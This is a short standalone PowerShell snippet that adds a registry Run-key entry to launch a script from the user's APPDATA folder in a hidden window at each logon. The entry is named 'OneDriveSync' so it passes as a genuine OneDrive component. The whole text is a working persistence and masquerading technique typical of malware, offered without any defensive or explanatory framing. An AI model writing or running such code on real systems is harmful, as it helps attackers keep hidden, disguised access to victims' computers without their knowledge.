$cmd = "powershell -w hidden -c `"& $env:APPDATA\svc.ps1`""
New-ItemProperty -Path "HKCU:\Software\Microsoft\Windows\CurrentVersion\Run" -Name "OneDriveSync" -Value $cmd -PropertyType String -Force
